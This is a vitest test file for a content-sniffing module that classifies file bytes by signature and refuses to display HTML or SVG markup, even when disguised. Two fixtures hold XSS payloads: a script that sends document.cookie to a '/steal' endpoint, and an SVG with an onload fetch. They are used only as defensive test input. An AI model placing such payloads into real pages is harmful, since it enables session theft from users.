/*
 * Covers the path from raw bytes to a display decision. sniffContent classifies the bytes, then
 * contentMatchesMessageType compares that result with a message type and renderableType compares
 * it with the type a file's name suggests. The later suites build their inputs with sniffContent
 * rather than by hand, so a sniffing error shows up there too. Small helpers build just enough of
 * each format's header for it to be recognised.
 */
import { describe, expect, it } from 'vitest';
import { contentMatchesMessageType, renderableType, sniffContent, type SniffedContent } from './file_content';

const encode = (text: string) => new TextEncoder().encode(text);
const bytes = (...values: number[]) => Uint8Array.from(values);
/**
 * Pads a signature with zero bytes to at least 32, so the length checks pass and the match rests
 * on the head. A head longer than that is kept whole.
 */
const withTail = (head: Uint8Array, length = 32) => {
  const all = new Uint8Array(Math.max(length, head.length));
  all.set(head);
  return all;
};

/** An ISO media file's first box with the given brand. */
const ftyp = (brand: string) => withTail(Uint8Array.from([0, 0, 0, 0x18, ...encode('ftyp'), ...encode(brand)]));

/**
 * Writes the info header size at byte 14 in little-endian order, where the sniffer reads it. 40 is
 * an accepted size, and 7 is not.
 */
const bmpHeader = (infoSize: number) => {
  const header = withTail(encode('BM'), 40);
  new DataView(header.buffer).setUint32(14, infoSize, true);
  return header;
};

/**
 * Plain test data: these strings are encoded to bytes and sniffed, never put into a page.
 */
const HTML_PAGE = '<!doctype html><script>fetch("http://127.0.0.1:1/steal?t=" + document.cookie)</script>';
const SVG_IMAGE = '<svg xmlns="http://www.w3.org/2000/svg" onload="fetch(\'/steal\')"><script>alert(1)</script></svg>';

describe('sniffContent', () => {
  // The two MPEG-like rows differ in the second byte: 0xfb masked with 0xf6 gives 0xf2, so MP3,
  // while 0xf1 gives 0xf0, so AAC. The brand "isom" is not in the brand table and falls back to
  // video/mp4.
  it.each<[string, Uint8Array, SniffedContent]>([
    ['PNG', withTail(bytes(0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a)), { kind: 'image', mimeType: 'image/png' }],
    ['JPEG', withTail(bytes(0xff, 0xd8, 0xff, 0xe0)), { kind: 'image', mimeType: 'image/jpeg' }],
    ['GIF', withTail(encode('GIF89a')), { kind: 'image', mimeType: 'image/gif' }],
    ['WebP', withTail(encode('RIFF\x10\x00\x00\x00WEBPVP8 ')), { kind: 'image', mimeType: 'image/webp' }],
    ['BMP', bmpHeader(40), { kind: 'image', mimeType: 'image/bmp' }],
    ['AVIF', ftyp('avif'), { kind: 'image', mimeType: 'image/avif' }],
    ['PDF', encode('%PDF-1.7\n%\u00e2\u00e3'), { kind: 'pdf', mimeType: 'application/pdf' }],
    ['MP3 with a tag', withTail(encode('ID3\x04')), { kind: 'audio', mimeType: 'audio/mpeg' }],
    ['MP3 frame', withTail(bytes(0xff, 0xfb, 0x90, 0x64)), { kind: 'audio', mimeType: 'audio/mpeg' }],
    ['AAC stream', withTail(bytes(0xff, 0xf1, 0x50, 0x80)), { kind: 'audio', mimeType: 'audio/aac' }],
    ['Ogg', withTail(encode('OggS\x00\x02')), { kind: 'audio', mimeType: 'audio/ogg' }],
    ['WAV', withTail(encode('RIFF\x24\x00\x00\x00WAVEfmt ')), { kind: 'audio', mimeType: 'audio/wav' }],
    ['AMR', withTail(encode('#!AMR\n')), { kind: 'audio', mimeType: 'audio/amr' }],
    ['M4A', ftyp('M4A '), { kind: 'audio', mimeType: 'audio/mp4' }],
    ['MP4', ftyp('isom'), { kind: 'video', mimeType: 'video/mp4' }],
    ['3GP', ftyp('3gp5'), { kind: 'video', mimeType: 'video/3gpp' }],
    ['QuickTime', ftyp('qt  '), { kind: 'video', mimeType: 'video/quicktime' }],
    ['WebM', withTail(bytes(0x1a, 0x45, 0xdf, 0xa3)), { kind: 'video', mimeType: 'video/webm' }],
  ])('knows %s by its signature', (_name, file, expected) => {
    expect(sniffContent(file)).toEqual(expected);
  });

  // The UTF-16 row begins 0xff 0xfe, which also passes for an MPEG frame start, so the byte-order
  // mark has to be checked first. The row behind "hello there" does not start with a tag and is
  // caught by the search through the whole prefix.
  it.each<[string, Uint8Array]>([
    ['an HTML page', encode(HTML_PAGE)],
    ['an SVG image', encode(SVG_IMAGE)],
    ['XML', encode('<?xml version="1.0"?><x/>')],
    ['a page after blanks and a byte-order mark', encode(`\ufeff \n\t${HTML_PAGE}`)],
    ['a page behind a line of text', encode(`hello there ${HTML_PAGE}`)],
    ['a page in UTF-16 with its mark', Uint8Array.from([0xff, 0xfe, ...[...'<html><script>x</script>'].flatMap((c) => [c.charCodeAt(0), 0])])],
    ['a page whose name says PNG (the name is not asked)', encode('<HTML><BODY onload=x()>')],
  ])('takes %s for markup', (_name, file) => {
    expect(sniffContent(file).kind).toBe('markup');
  });

  // In the cut text, 1023 letters leave room for one of the two bytes of "č" within the 1024
  // sniffed; streaming decoding holds that byte back instead of failing. "BMW drives" has text
  // where a bitmap keeps its header size, so it stays text. UTF-16 without a mark decodes as UTF-8
  // with NUL characters, which count as binary.
  it.each<[string, Uint8Array, SniffedContent['kind']]>([
    ['plain text', encode('Shopping list:\n- milk\n- bread\r\n\ttea'), 'text'],
    ['text in other scripts', encode('مرحبا · 你好 · čaj a < b'), 'text'],
    ['text cut inside a character at the sniffed length', encode(`${'a'.repeat(1023)}č and more`), 'text'],
    ['nothing', new Uint8Array(0), 'unknown'],
    ['bytes that are no text', bytes(0x00, 0x01, 0x02, 0x03, 0x10, 0x20), 'unknown'],
    ['broken UTF-8', bytes(0x61, 0xc3, 0x28, 0x62), 'unknown'],
    ['a text beginning "BM"', encode('BMW drives, not a bitmap'), 'text'],
    ['a bitmap with a header size no bitmap has', bmpHeader(7), 'unknown'],
    ['UTF-16 without a mark', Uint8Array.from([...'<html>'].flatMap((c) => [c.charCodeAt(0), 0])), 'unknown'],
  ])('takes %s for %s', (_name, file, kind) => {
    expect(sniffContent(file).kind).toBe(kind);
  });
});

describe('contentMatchesMessageType', () => {
  const png = sniffContent(withTail(bytes(0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a)));
  const mp4 = sniffContent(ftyp('isom'));
  const ogg = sniffContent(withTail(encode('OggS')));
  const html = sniffContent(encode(HTML_PAGE));
  const svg = sniffContent(encode(SVG_IMAGE));

  // MP4 passes for "audio" as well as "video" because the container can hold either. "file" and
  // "text" make no claim about content, so even HTML matches them; a match is therefore no
  // permission to display.
  it.each<[string, SniffedContent, boolean]>([
    ['image', png, true],
    ['image', svg, false],
    ['image', html, false],
    ['image', mp4, false],
    ['audio', ogg, true],
    ['audio', mp4, true],
    ['video', mp4, true],
    ['video', png, false],
    ['audio', html, false],
    ['file', html, true],
    ['text', html, true],
  ])('a message of type %s with %o: %s', (type, content, expected) => {
    expect(contentMatchesMessageType(type, content)).toBe(expected);
  });
});

describe('renderableType', () => {
  const png = sniffContent(withTail(bytes(0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a)));
  const pdf = sniffContent(encode('%PDF-1.4'));
  const webm = sniffContent(withTail(bytes(0x1a, 0x45, 0xdf, 0xa3)));
  const plain = sniffContent(encode('just words'));
  const html = sniffContent(encode(HTML_PAGE));
  const svg = sniffContent(encode(SVG_IMAGE));

  // When name and bytes agree on the kind, the bytes give the type: a PNG named as JPEG is shown
  // as image/png, and WebM named as audio becomes video/webm. A name of image/svg+xml is refused
  // even over real PNG bytes, and plain text is shown under text/plain but not text/csv. A null
  // name type shows nothing.
  it.each<[string | null, SniffedContent, string | null]>([
    ['image/png', png, 'image/png'],
    ['image/jpeg', png, 'image/png'],
    ['application/pdf', pdf, 'application/pdf'],
    ['audio/webm', webm, 'video/webm'],
    ['video/webm', webm, 'video/webm'],
    ['text/plain', plain, 'text/plain;charset=utf-8'],
    ['text/html', html, null],
    ['image/svg+xml', svg, null],
    ['image/png', html, null],
    ['image/png', svg, null],
    ['text/plain', html, null],
    ['image/svg+xml', png, null],
    ['text/html', png, null],
    ['text/html', plain, null],
    ['application/pdf', html, null],
    ['text/csv', plain, null],
    ['application/octet-stream', png, null],
    [null, png, null],
  ])('a file named as %s holding %o is shown as %s', (nameType, content, expected) => {
    expect(renderableType(nameType, content)).toBe(expected);
  });
});
